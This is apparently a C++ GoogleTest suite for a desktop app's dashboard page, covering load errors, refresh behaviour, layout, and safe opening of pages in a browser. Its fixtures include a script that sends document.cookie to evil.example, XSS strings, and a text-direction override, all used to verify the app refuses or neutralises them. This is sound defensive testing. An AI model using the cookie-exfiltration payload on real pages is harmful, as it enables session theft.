#include <gtest/gtest.h>

#include <chrono>
#include <atomic>
#include <filesystem>
#include <mutex>

#include "../views/load_failure_look.hpp"  // NOLINT: the views harness is shared by folder
#include "../views/rooted_test.hpp"  // NOLINT: the views harness is shared by folder
#include "../views/view_harness.hpp"  // NOLINT: the views harness is shared by folder
#include "core/fs.hpp"
#include "json/json.hpp"
#include "state/changes/changes.hpp"
#include "theme/theme.hpp"
#include "ui/kit/root.hpp"
#include "ui/services.hpp"
#include "records/unreadable.hpp"
#include "views/common/open_outside.hpp"
#include "views/pages/dashboard/dashboard_page.hpp"
#include "views/pages/dashboard/open_in_browser.hpp"

namespace {

namespace fs = std::filesystem;
using test_support::Request;
using test_support::Response;
using views::pages::dashboard::DashboardPage;
using views::pages::dashboard::DashboardPageEvent;
using namespace std::chrono_literals;

std::int64_t now_ms() {
  return std::chrono::duration_cast<std::chrono::milliseconds>(std::chrono::system_clock::now().time_since_epoch())
      .count();
}

constexpr std::string_view kPolicyMeta = R"(<meta http-equiv="Content-Security-Policy" content="default-src 'none'">)";

std::string seed(std::string extra = "") {
  return R"({"dashboards": {"w1": [{"id": "d1", "workspaceId": "w1", "title": "Release health", "icon": "*",
      "conversationId": "c1", "createdAt": 1, "updatedAt": )" +
         std::to_string(now_ms() - 5 * 60'000) + extra + R"(}]},
    "dashboard-pages": {"d1": "<!DOCTYPE html><meta http-equiv=\"Content-Security-Policy\" content=\"default-src 'none'\"><h1>Health</h1>"}})";
}

class DashboardPageTest : public views_test::RootedTest<DashboardPage> {
 protected:
  void open(std::string id = "d1") {
    open_rooted({1000, 700}, [&](auto& cx) { return DashboardPage(id, views::host_api(h.app()), cx); });
    heard.emplace(h.app(), *view, events);
  }
  const DashboardPage& page() { return view->read(h.app()); }
  bool shows(const std::string& text) {
    return h.run_until_text_shown(*window, text, 10s);
  }
  ui::FakeOpener& opener() { return static_cast<ui::FakeOpener&>(*h.app().services().opener); }
  void light() { h.show_theme(*window, records::ThemeMode::Kind::Light); }
  void save(const std::string& name) {
    window->draw();
    (void)window->save_png(VASDEL_BINARY_DIR "/views-dashboard-" + name + ".png");
  }

  std::optional<test_support::EventRecorder<DashboardPageEvent>> heard;
  std::vector<DashboardPageEvent> events;
};

// A dashboard the host cannot give is not a blank page: a first answer that fails says why with
// Retry, and Retry brings the dashboard once the host mends.
TEST_F(DashboardPageTest, ADashboardThatCouldNotLoadSaysWhyAndIsRetried) {
  ASSERT_TRUE(h.host.seed(seed()));
  ASSERT_EQ(h.host.set_faults("GET /api/dashboards/d1=status:500:the page store is down"), "");
  open();
  ASSERT_TRUE(h.run_until_shown(*window, "dashboard-failed-retry"));
  EXPECT_TRUE(window->find_text("Could not load this dashboard: the host ran into an error (the page store is down)."));
  // As every page that could not load says it.
  EXPECT_TRUE(views_test::said_like_a_load_failure(
      *window, "Could not load this dashboard: the host ran into an error (the page store is down).", "dashboard-failed-retry",
      *window->bounds("dashboard-failed-page")));
  ASSERT_EQ(h.host.set_faults(""), "");
  ASSERT_TRUE(window->click("dashboard-failed-retry"));
  EXPECT_TRUE(shows("Release health"));
  EXPECT_FALSE(window->find("dashboard-failed"));
}

std::string record(std::string extra) {
  return R"({"id": "d1", "workspaceId": "w1", "title": "Release health", "createdAt": 1, "updatedAt": )" +
         std::to_string(now_ms()) + extra + "}";
}

TEST_F(DashboardPageTest, LoadingThenTheRecordThenNotFoundWhenDeleted) {
  // A host that fails at the first load: the page's bare header, why, and no "not found" nor notice.
  std::atomic<int> answer = 0;
  h.host.route("GET", "/api/dashboards/{id}", [&](const Request&) {
    switch (answer.load()) {
      case 0: return Response::error(503, "busy");
      case 1: return Response::json(record(R"(, "icon": "*", "conversationId": "c1")"));
      case 2: return Response::json("{not json");
      default: return Response::error(404, "no such dashboard");
    }
  });
  open();
  ASSERT_TRUE(h.run_until([&] { return h.requests_to("GET /api/dashboards/d1") >= 1; }));
  ASSERT_TRUE(h.run_until_started_work_done());
  window->draw();
  EXPECT_TRUE(window->find("crumb-0-Dashboard"));
  ASSERT_TRUE(shows("Could not load this dashboard: the host ran into an error (busy)."));
  EXPECT_FALSE(window->find_text("Dashboard not found"));
  EXPECT_TRUE(notices().empty());

  answer = 1;
  state::changes::bump(state::changes::ChangeTopic::dashboards);
  ASSERT_TRUE(shows("* Release health"));  // the icon, a blank, the title
  EXPECT_TRUE(window->find_text("Updated just now"));
  EXPECT_TRUE(window->find("dashboard-open"));
  ASSERT_EQ(events.size(), 1u);
  EXPECT_FALSE(events[0].open) << "the record's conversation is news to the root view";
  save("shown");

  // A malformed answer keeps the record; a 404 turns the page into "not found".
  answer = 2;
  const auto asked = h.requests_to("GET /api/dashboards/d1");
  state::changes::bump(state::changes::ChangeTopic::dashboards);
  ASSERT_TRUE(h.run_until([&] { return h.requests_to("GET /api/dashboards/d1") > asked; }));
  ASSERT_TRUE(h.run_until_started_work_done());
  EXPECT_TRUE(page().dashboard());
  answer = 3;
  state::changes::bump(state::changes::ChangeTopic::dashboards);
  ASSERT_TRUE(shows("Dashboard not found"));
  EXPECT_TRUE(window->find_text("It may have been deleted."));
  EXPECT_FALSE(page().dashboard());
  EXPECT_TRUE(notices().empty());
  save("not-found");
  light();
  save("not-found-light");
}

TEST_F(DashboardPageTest, RefreshSendsOneRequestAndWaitsForItsConversation) {
  ASSERT_TRUE(h.host.seed(seed()));
  open();
  ASSERT_TRUE(shows("Updated 5m ago"));
  const auto fetched = h.requests_to("GET /api/dashboards/d1");
  // Two quick clicks: one request.
  ASSERT_TRUE(window->click("dashboard-refresh"));
  ASSERT_TRUE(window->click("dashboard-refresh"));
  EXPECT_TRUE(page().refreshing());
  ASSERT_TRUE(shows("Refreshing in its conversation\u2026"));
  EXPECT_EQ(h.requests_to("POST /api/dashboards/d1/refresh"), 1u);
  EXPECT_FALSE(page().refreshing());
  // The refresh's own change ends the loop's minute-long wait: the record is fetched again at once.
  EXPECT_TRUE(h.run_until([&] { return h.requests_to("GET /api/dashboards/d1") > fetched; }));
  // The host's record says a refresh is under way: the button stays dimmed and does nothing.
  window->draw();
  ASSERT_TRUE(window->click("dashboard-refresh"));
  ASSERT_TRUE(h.run_until_started_work_done());
  EXPECT_EQ(h.requests_to("POST /api/dashboards/d1/refresh"), 1u);
  save("refreshing");
  light();
  save("refreshing-light");
}

// The subtitle leads the header's actions, before Refresh and Open conversation; short of room in
// the header the dashboard's name gives way and the actions stay whole inside the window.
TEST_F(DashboardPageTest, TheSubtitleLeadsTheHeaderActions) {
  ASSERT_TRUE(h.host.seed(seed(", \"refreshRequestedAt\": " + std::to_string(now_ms()))));
  open();
  ASSERT_TRUE(shows("Refreshing in its conversation\u2026"));
  for (const float width : {1200.f, 500.f}) {
    SCOPED_TRACE(width);
    window->resize(ui::Size{width, 700});
    window->draw();
    const auto title = window->bounds("crumb-0-Release health");
    const auto status = window->bounds("dashboard-subtitle");
    const auto refresh = window->bounds("dashboard-refresh");
    const auto button = window->bounds("dashboard-conversation");
    ASSERT_TRUE(status && refresh && button);
    EXPECT_LE(status->right(), refresh->left()) << "the subtitle comes first";
    EXPECT_NEAR(refresh->left() - status->right(), 8, 0.5f) << "the row's gap";
    EXPECT_LE(refresh->right(), button->left());
    EXPECT_LE(button->right(), width);
    if (title) {
      EXPECT_LE(title->left(), status->left());
    }
  }
  save("narrow-refreshing");
}

// The notice of a failed refresh lies over none of the page's buttons, in a narrow window as in a
// wide one: "Open in browser" beside it still takes the click.
TEST_F(DashboardPageTest, AFailedRefreshSaysSoAndKeepsTheRecord) {
  ASSERT_TRUE(h.host.seed(seed()));
  h.host.route("POST", "/api/dashboards/{id}/refresh", [](const Request&) { return Response::error(409, "its conversation is busy"); });
  open();
  ASSERT_TRUE(shows("Updated 5m ago"));
  for (const ui::Size size : {ui::Size{760, 600}, ui::Size{1440, 900}}) {
    SCOPED_TRACE(size.width);
    window->resize(size);
    window->draw();
    const auto before = notices().size();
    ASSERT_TRUE(window->click("dashboard-refresh"));
    ASSERT_TRUE(h.run_until([&] { return notices().size() > before && !page().refreshing(); }));
    EXPECT_EQ(notices().back(), "Could not refresh the dashboard: its conversation is busy");
    EXPECT_TRUE(page().dashboard());
    window->draw();
    const auto notice = window->bounds("notifications");
    ASSERT_TRUE(notice);
    for (const char* button : {"dashboard-refresh", "dashboard-conversation", "dashboard-open"}) {
      const auto at = window->bounds(button);
      ASSERT_TRUE(at) << button;
      EXPECT_FALSE(at->intersects(*notice)) << button << " lies under the notice";
    }
    const auto opened = opener().calls().size();
    ASSERT_TRUE(window->click("dashboard-open"));
    EXPECT_TRUE(h.run_until([&] { return opener().calls().size() > opened; })) << "the click did not reach the button";
    ASSERT_TRUE(h.run_until_started_work_done());
  }
  for (const auto& call : opener().calls()) fs::remove(call.target);
}

TEST_F(DashboardPageTest, OpenInBrowserHandsOnlyTheWrappedFileToTheOpener) {
  ASSERT_TRUE(h.host.seed(seed()));
  open();
  ASSERT_TRUE(shows("Updated 5m ago"));
  ASSERT_TRUE(window->click("dashboard-open"));
  ASSERT_TRUE(h.run_until([&] { return !opener().calls().empty(); }));
  const auto call = opener().calls()[0];
  EXPECT_EQ(call.kind, ui::FakeOpener::Call::Kind::Path);
  const auto written = core::read_file(call.target);
  ASSERT_TRUE(written);
  EXPECT_TRUE(written->starts_with("<!DOCTYPE html><html><head><meta charset=\"utf-8\">"));
  EXPECT_NE(written->find("&lt;h1&gt;Health&lt;/h1&gt;"), std::string::npos);
  fs::remove(call.target);

  // Hostile or missing pages: a notice, and nothing opened.
  struct Case {
    Response answer;
    std::string notice;
  };
  const Case cases[] = {
      {Response::text("<h1>hi</h1><script>fetch('https://evil.example/?'+document.cookie)</script>"),
       "Could not open the page: This page came without its safety policy, so vasdel did not open it."},
      {Response::text(std::string(5000, ' ') + R"(<meta http-equiv="content-security-policy" content="x">)"),
       "Could not open the page: This page came without its safety policy, so vasdel did not open it."},
      {Response::error(404, "no such dashboard page"), "Could not open the page: no such dashboard page"},
      {Response::error(502, "bad gateway"), "Could not open the page: the server did not answer (bad gateway)."},
      // A page larger than any answer the client reads is not read at all.
      {Response::text(std::string(kPolicyMeta) + std::string(33u << 20, 'x')),
       "Could not open the page: the host's answer is larger than 32\u00a0MiB"},
  };
  for (const auto& c : cases) {
    h.host.route("GET", "/api/dashboards/{id}/page", [answer = c.answer](const Request&) { return answer; });
    const auto before = notices().size();
    // The notices stack over the page; the action is what the button runs.
    view->update(h.app(), [&](DashboardPage& p, auto& cx) { p.open_in_browser(window->window(), cx); });
    ASSERT_TRUE(h.run_until([&] { return notices().size() > before; })) << c.notice;
    EXPECT_EQ(notices().back(), c.notice);
  }
  EXPECT_EQ(opener().calls().size(), 1u);
  // A host that kept the request unanswered is said in the error's own words.
  views::pages::dashboard::show_page_open_result(
      std::unexpected(records::unanswered_in_time("no answer within 45000 ms")), window->window());
  EXPECT_EQ(notices().back(), "Could not open the page: no answer within 45000 ms");
  // An answer that could not be read is not said in the parser's words.
  views::pages::dashboard::show_page_open_result(
      std::unexpected(records::unreadable_answer("expected value at line 1 column 1")), window->window());
  EXPECT_EQ(notices().back(), "Could not open the page: the host's answer could not be read.");
}

// A computer with nothing to open the page with is told so once: the opener's own notice, which
// names the file to open by hand, and no second one wrapping the same words.
TEST_F(DashboardPageTest, APageNothingHereOpensIsSaidOnceWithItsFile) {
  struct Refusing final : ui::Opener {
    core::Result<void> open_url(const std::string&) override { return {}; }
    core::Result<void> open_path(const std::filesystem::path& path) override {
      const ui::OpenFailure failure{"Could not open the page: no web browser is set up on this computer. It is saved at", path};
      report_open_failed(failure);
      return core::fail(failure.whole());
    }
    core::Result<void> reveal_path(const std::filesystem::path&) override { return {}; }
  };
  ASSERT_TRUE(h.host.seed(seed()));
  h.app().services().opener = std::make_shared<Refusing>();
  views::ui::report_open_failures(h.app());
  open();
  ASSERT_TRUE(shows("Updated 5m ago"));
  ASSERT_TRUE(window->click("dashboard-open"));
  ASSERT_TRUE(h.run_until([&] { return !notices().empty(); }));
  ASSERT_TRUE(h.run_until_started_work_done());
  window->draw();
  EXPECT_EQ(notices(), std::vector<std::string>{"Could not open the page: no web browser is set up on this computer. It is saved at"});
  const auto& shown = root->read(h.app()).notifications();
  ASSERT_EQ(shown.size(), 1u);
  ASSERT_TRUE(shown[0].path);
  EXPECT_TRUE(shown[0].path->ends_with(".html")) << *shown[0].path;
  fs::remove(*shown[0].path);
}

// Each click is a run of its own: a second click while the first page is still on its way starts
// a second fetch, and each run opens its own file or says why not, whatever the other one does.
TEST_F(DashboardPageTest, EachOpenInBrowserClickIsARunOfItsOwn) {
  ASSERT_TRUE(h.host.seed(seed()));
  auto held = std::make_shared<std::atomic<bool>>(true);
  struct Release {
    std::shared_ptr<std::atomic<bool>> held;
    ~Release() {
      held->store(false);
      held->notify_all();
    }
  } release{held};
  auto answer = std::make_shared<Response>(Response::text(std::string(kPolicyMeta) + "<h1>Health</h1>"));
  h.host.route("GET", "/api/dashboards/{id}/page", [held, answer](const Request&) {
    held->wait(true);
    return *answer;
  });
  open();
  ASSERT_TRUE(shows("Updated 5m ago"));
  ASSERT_TRUE(window->click("dashboard-open"));
  ASSERT_TRUE(h.run_until([&] { return h.requests_to("GET /api/dashboards/d1/page") == 1; }));
  // The first page is still on its way: the button takes the second click all the same.
  ASSERT_TRUE(window->click("dashboard-open"));
  EXPECT_TRUE(opener().calls().empty());
  held->store(false);
  held->notify_all();
  ASSERT_TRUE(h.run_until([&] { return opener().calls().size() == 2; }));
  EXPECT_EQ(h.requests_to("GET /api/dashboards/d1/page"), 2u);
  EXPECT_TRUE(notices().empty());

  // A run that fails says so and opens nothing.
  *answer = Response::error(502, "bad gateway");
  ASSERT_TRUE(window->click("dashboard-open"));
  ASSERT_TRUE(h.run_until([&] { return !notices().empty(); }));
  EXPECT_EQ(notices().back(), "Could not open the page: the server did not answer (bad gateway).");
  EXPECT_EQ(opener().calls().size(), 2u);
  for (const auto& call : opener().calls()) fs::remove(call.target);
}

// The record's texts come from whatever the agent wrote: they are drawn as plain text (markup
// stays characters), a long title is cut in the header and the page keeps its buttons in the
// window; a record with bytes that are not UTF-8 is refused whole and the page keeps the last one.
TEST_F(DashboardPageTest, HostileRecordTextsAreShownAsPlainText) {
  const std::string long_title(4000, 'W');
  struct Case {
    std::string title, icon, shown;
  };
  const Case cases[] = {
      {"<script>alert(1)</script>", "<b>", "<b> <script>alert(1)</script>"},
      // A direction control in the icon does not turn the title around: it becomes a word joiner,
      // which has no direction and draws nothing.
      {"javascript:alert(1)", "\xe2\x80\xae\xe2\x81\xa7*", "\u2060\u2060* javascript:alert(1)"},
      {long_title, "", long_title},
  };
  std::mutex mutex;
  std::string answer;
  h.host.route("GET", "/api/dashboards/{id}", [&](const Request&) {
    std::lock_guard lock(mutex);
    return Response::json(answer);
  });
  auto serve = [&](const std::string& title, const std::string& icon) {
    json::Object o;
    o.insert("id", "d1");
    o.insert("workspaceId", "w1");
    o.insert("title", title);
    if (!icon.empty()) o.insert("icon", icon);
    o.insert("createdAt", 1);
    o.insert("updatedAt", now_ms());
    std::lock_guard lock(mutex);
    answer = json::write_compact(json::Value(std::move(o)));
  };
  open();
  int n = 0;
  for (const auto& c : cases) {
    serve(c.title, c.icon);
    state::changes::bump(state::changes::ChangeTopic::dashboards);
    ASSERT_TRUE(h.run_until([&] {
      window->draw();
      return page().dashboard() && page().dashboard()->title == c.title;
    })) << c.shown.substr(0, 40);
    window->draw();
    EXPECT_TRUE(window->find_text(c.shown)) << c.shown.substr(0, 40);
    for (const char* id : {"dashboard-refresh", "dashboard-conversation", "dashboard-open", "dashboard-title"}) {
      const auto b = window->bounds(id);
      ASSERT_TRUE(b) << id;
      EXPECT_GE(b->origin.x, 0.f) << id;
      EXPECT_LE(b->origin.x + b->size.width, 1000.f) << id << " " << c.shown.substr(0, 40);
      EXPECT_GT(b->size.width, 20.f) << id << " " << c.shown.substr(0, 40);
      EXPECT_LT(b->size.height, 40.f) << id << " " << c.shown.substr(0, 40);  // one line
    }
    save("hostile-" + std::to_string(n++));
  }
  {
    std::lock_guard lock(mutex);
    answer = R"({"id": "d1", "workspaceId": "w1", "title": "bad )" "\xff\xfe" R"( bytes", "createdAt": 1, "updatedAt": 1})";
  }
  const auto asked = h.requests_to("GET /api/dashboards/d1");
  state::changes::bump(state::changes::ChangeTopic::dashboards);
  ASSERT_TRUE(h.run_until([&] { return h.requests_to("GET /api/dashboards/d1") > asked; }));
  ASSERT_TRUE(h.run_until_started_work_done());
  ASSERT_TRUE(page().dashboard());
  EXPECT_EQ(page().dashboard()->title, long_title);
  EXPECT_TRUE(notices().empty());
}

TEST_F(DashboardPageTest, OpenConversationOnlyWhileItsConversationIsLive) {
  ASSERT_TRUE(h.host.seed(seed()));
  open();
  ASSERT_TRUE(shows("Updated 5m ago"));
  events.clear();
  ASSERT_TRUE(window->click("dashboard-conversation"));  // not live: no action
  ASSERT_TRUE(h.run_until_started_work_done());
  EXPECT_TRUE(events.empty());
  view->update(h.app(), [](DashboardPage& p, auto& cx) { p.set_conversation_listed(true, cx); });
  window->draw();
  ASSERT_TRUE(window->click("dashboard-conversation"));
  ASSERT_EQ(events.size(), 1u);
  ASSERT_TRUE(events[0].open);
  EXPECT_EQ(*events[0].open, views::PageLocation(views::page_location::StudioConversation{"c1"}));

  struct Conv {
    std::string id;
    bool archived;
  };
  const std::vector<Conv> listed = {{"c1", true}, {"c2", false}};
  EXPECT_FALSE(views::pages::dashboard::conversation_is_live(std::string("c1"), listed));
  EXPECT_TRUE(views::pages::dashboard::conversation_is_live(std::string("c2"), listed));
  EXPECT_FALSE(views::pages::dashboard::conversation_is_live(std::string("c3"), listed));
  EXPECT_FALSE(views::pages::dashboard::conversation_is_live(std::nullopt, listed));
}

}  // namespace
